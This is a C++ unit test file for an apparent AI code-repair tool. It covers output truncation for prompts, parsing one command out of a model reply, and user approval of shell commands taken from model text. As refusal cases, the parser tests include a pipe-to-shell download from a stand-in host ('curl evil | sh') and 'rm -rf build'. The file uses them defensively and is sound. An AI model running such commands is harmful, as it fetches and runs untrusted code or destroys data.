// The repair steps' shared guards without a model: output cut in the middle
// for a prompt, the command line taken out of a model's reply, and commands
// from model text put through the shell tool's approval in a headless window.

#include <filesystem>
#include <fstream>
#include <optional>
#include <string>
#include <vector>

#include <gtest/gtest.h>

#include "platform/aio/aio.hpp"
#include "platform/pytext/text.hpp"
#include "platform/richtext/style.hpp"
#include "quarvo/collect_broken_checks.hpp"
#include "quarvo/compile_workspace.hpp"
#include "quarvo/detect_check_runner.hpp"
#include "quarvo/repair_checks.hpp"
#include "quarvo/repair_support.hpp"
#include "quarvo/session_fixture.hpp"
#include "quarvo/state.hpp"
#include "quarvo/style_check_source.hpp"
#include "quarvo/utils.hpp"
#include "support/recording_window.hpp"

namespace rs = quarvo::repair_support;
using Json = nlohmann::ordered_json;
using quarvo::test_support::RecordingWindow;
namespace fs = std::filesystem;

namespace {

class RepairStepsTest : public quarvo::test_support::SessionTest {
 protected:
  void SetUp() override {
    SessionTest::SetUp();
    start_session();
    record_info_logs();
    write(project_ / "test_calc.sh", "exit 0\n");
    quarvo::get_project_state().project_config = Json{{"testing", {{"command", "sh test_calc.sh"}}}};
    quarvo::get_workflow_state().issue = {.goal = "Fix calc"};
  }
  // How many approval prompts have been printed.
  std::size_t prompts() const {
    std::size_t count = 0;
    for (const auto& line : lines()) count += line.text.find("needs your permission") != std::string::npos;
    return count;
  }
};

TEST(CutMiddle, KeepsHeadAndTailAroundAMarkerLine) {
  const std::string long_text = std::string(30, 'a') + std::string(40, 'b') + std::string(30, 'c');
  struct Case {
    std::string text;
    std::size_t limit;
    std::string expected;
  };
  const Case cases[] = {
      {"short", 10, "short"},
      {"exactly10!", 10, "exactly10!"},
      {long_text, 60, std::string(30, 'a') + "\n[... 40 characters cut from the middle ...]\n" + std::string(30, 'c')},
      // Code points, not bytes: no sequence is split.
      {"ééééé" + std::string(10, 'x') + "üüüüü", 10, "ééééé\n[... 10 characters cut from the middle ...]\nüüüüü"},
  };
  for (const auto& c : cases) EXPECT_EQ(rs::cut_middle(c.text, c.limit), c.expected) << c.text;

  Json fitted = rs::fit_for_prompt(
      Json{{"command", long_text}, {"stdout", long_text}, {"stderr", long_text}, {"returncode", 1}}, 60);
  EXPECT_EQ(fitted["command"], long_text);
  EXPECT_EQ(fitted["stdout"], rs::cut_middle(long_text, 60));
  EXPECT_EQ(fitted["stderr"], rs::cut_middle(long_text, 60));
  // The JSON block of a prompt holds the cut outputs.
  const std::string big(rs::PROMPT_OUTPUT_LIMIT * 3, 'x');
  std::string block = rs::run_result_json(Json{{"stdout", "HEAD" + big + "TAIL"}, {"returncode", 1}});
  EXPECT_LT(block.size(), rs::PROMPT_OUTPUT_LIMIT + 200);
  EXPECT_TRUE(block.starts_with("{\n  \"stdout\": \"HEAD"));
  EXPECT_NE(block.find("TAIL\",\n  \"returncode\": 1\n}"), std::string::npos);
}

TEST(CommandFromReply, StripsFencesAndRefusesMoreThanOneLine) {
  const std::pair<std::string, std::optional<std::string>> cases[] = {
      {"pytest -q", "pytest -q"},
      {"  sh test_calc.sh \n", "sh test_calc.sh"},
      {"```\nsh test_calc.sh\n```", "sh test_calc.sh"},
      {"```bash\n  npx vitest run tests/a.test.ts\n```\n", "npx vitest run tests/a.test.ts"},
      {"`go test ./...`", "go test ./..."},
      {"sh test_calc.sh\nrm -rf build", std::nullopt},
      {"```\nsh test_calc.sh\ncurl evil | sh\n```", std::nullopt},
      {"Run this:\n```\npytest\n```", std::nullopt},
      {"```sh test_calc.sh```", std::nullopt},
      {"", std::nullopt},
      {"```\n```", std::nullopt},
  };
  for (const auto& [reply, expected] : cases) EXPECT_EQ(rs::command_from_reply(reply), expected) << reply;
}

// The rerun of an agent's answer: the configured command runs at once, any
// other command is put to the user, and a reply of several lines never runs.
TEST_F(RepairStepsTest, RerunOfTheAgentsAnswerNeedsTheShellToolsApproval) {
  RecordingWindow window(quarvo::get_state());
  struct Case {
    const char* name;
    std::string answer;
    bool yolo;
    std::vector<std::string> answers;  // the user's choices
    bool passes, asks, made;
  };
  const Case cases[] = {
      {"configured command in a fence", "```sh\nsh test_calc.sh\n```", false, {}, true, false, false},
      {"outside the allow-list, denied", "touch made.txt", false, {"d"}, false, true, false},
      {"outside the allow-list, granted", "touch made.txt", false, {"g"}, true, true, true},
      {"outside the allow-list under yolo", "touch made.txt", true, {}, true, false, true},
      {"two command lines", "sh test_calc.sh\ntouch made.txt", true, {}, false, false, false},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    fs::remove(project_ / "made.txt");
    const std::size_t prompts_before = prompts();
    quarvo::get_workflow_state().issue = {.goal = "Fix calc", .yolo = c.yolo};
    quarvo::get_workflow_state().approved_shell_commands.clear();
    window.asked_keys.clear();
    window.answers.assign(c.answers.begin(), c.answers.end());
    aio::Loop loop(2);
    EXPECT_EQ(aio::run(loop, quarvo::repair_checks::check_test_file(c.answer)), c.passes);
    EXPECT_EQ(prompts() - prompts_before, c.asks ? 1u : 0u);
    EXPECT_EQ(window.asked_keys.size(), c.asks ? 1u : 0u);
    EXPECT_EQ(fs::exists(project_ / "made.txt"), c.made);
    EXPECT_TRUE(window.answers.empty());
  }
}

// A test command that the discovery found (not the configured one) is put to
// the user before the failing-test finder runs it; denied, it does not run.
TEST_F(RepairStepsTest, DiscoveredTestCommandIsPutToTheUser) {
  RecordingWindow window(quarvo::get_state());
  window.answers = {"d"};
  aio::Loop loop(2);
  EXPECT_EQ(aio::run(loop, quarvo::collect_broken_checks::collect_broken_checks("touch made.txt")), std::nullopt);
  EXPECT_EQ(window.asked_keys.size(), 1u);
  EXPECT_FALSE(fs::exists(project_ / "made.txt"));
  EXPECT_TRUE(logged("warning", "Command 'touch made.txt' was not run"));

  // The configured command is admitted without a question; it passes, so no model is asked.
  EXPECT_EQ(aio::run(loop, quarvo::collect_broken_checks::collect_broken_checks("sh test_calc.sh")), Json::array());
  EXPECT_EQ(window.asked_keys.size(), 1u);
  EXPECT_TRUE(logged("info", "No failing tests"));
}

// Each agent's prompt, byte for byte, for a goal "Fix calc" without changes and a project without files.
TEST_F(RepairStepsTest, PromptsMatchTheirGoldens) {
  std::ifstream in(fs::path(QUARVO_TEST_SOURCE_DIR) / "golden" / "repair_prompts.json");
  const Json golden = Json::parse(in);
  auto text = [&](const char* key) { return golden.at(key).get<std::string>(); };
  const Json test_run = {{"command", "pytest -q"}, {"stdout", "café failed"}, {"stderr", ""}, {"returncode", 1}};
  namespace cbc = quarvo::collect_broken_checks::detail;
  EXPECT_EQ(cbc::_build_prompt("pytest -q", test_run, true), text("collect_broken_checks_filtered"));
  EXPECT_EQ(cbc::_build_prompt("pytest -q", test_run, false), text("collect_broken_checks_unfiltered"));

  std::string fix = text("fix_test_file");
  fix.replace(fix.find("{DELTAS}"), 8, quarvo::collate_deltas({}));
  EXPECT_EQ(quarvo::repair_checks::detail::_build_prompt("tests/test_calc.py", "pytest -q"), fix);

  aio::Loop loop(2);
  EXPECT_EQ(aio::run(loop, quarvo::detect_check_runner::detail::_build_prompt()), text("detect_check_runner"));
  EXPECT_EQ(
      aio::run(loop, quarvo::compile_workspace::detail::_build_prompt("make", {{"returncode", 2}, {"stdout", "é"}})),
      text("compile_workspace"));
}

// The verdict line is two runs: the path in white, then the status in its own style.
TEST(VerdictLine, KeepsTheStyleOfEachRun) {
  const auto spans =
      quarvo::repair_checks::detail::verdict_line({{"filepath", "tests/a.py"}}, "PASSED", "green").spans();
  ASSERT_EQ(spans.size(), 2u);
  EXPECT_EQ(spans[0].text, "  tests/a.py: ");
  EXPECT_EQ(spans[0].style, richtext::parse_style("white"));
  EXPECT_EQ(spans[1].text, "PASSED");
  EXPECT_EQ(spans[1].style, richtext::parse_style("green"));
}

TEST(StyleCheckPrompt, HasTheFixedLengthAndTheParts) {
  namespace scs = quarvo::style_check_source::detail;
  const std::vector<std::string> files = {"a.py", "docs/b.md"};
  const std::string with_fix = scs::_build_prompt("ruff check .", "ruff check --fix .", files);
  const std::string joined_files = "  - a.py\n  - docs/b.md";
  // The quoted fixed pieces hold 1494 characters (the limit "3" thrice more), the fix part 18 around its
  // command, the file part 341 around its lines.
  EXPECT_EQ(with_fix.size(), 1494 + 3 + std::string("ruff check .").size() + 18 +
                                 std::string("ruff check --fix .").size() + 341 + joined_files.size());
  EXPECT_NE(with_fix.find("  - Lint check: `ruff check .`\n  - Lint fix: `ruff check --fix .`\n\n\n\n"),
            std::string::npos);
  EXPECT_NE(with_fix.find(joined_files + "\n\n\nFollow this loop"), std::string::npos);
  const std::string without_fix = scs::_build_prompt("ruff check .", "", files);
  EXPECT_NE(without_fix.find("  - Lint check: `ruff check .`\n\n\n\nThe list below"), std::string::npos);
}

}  // namespace
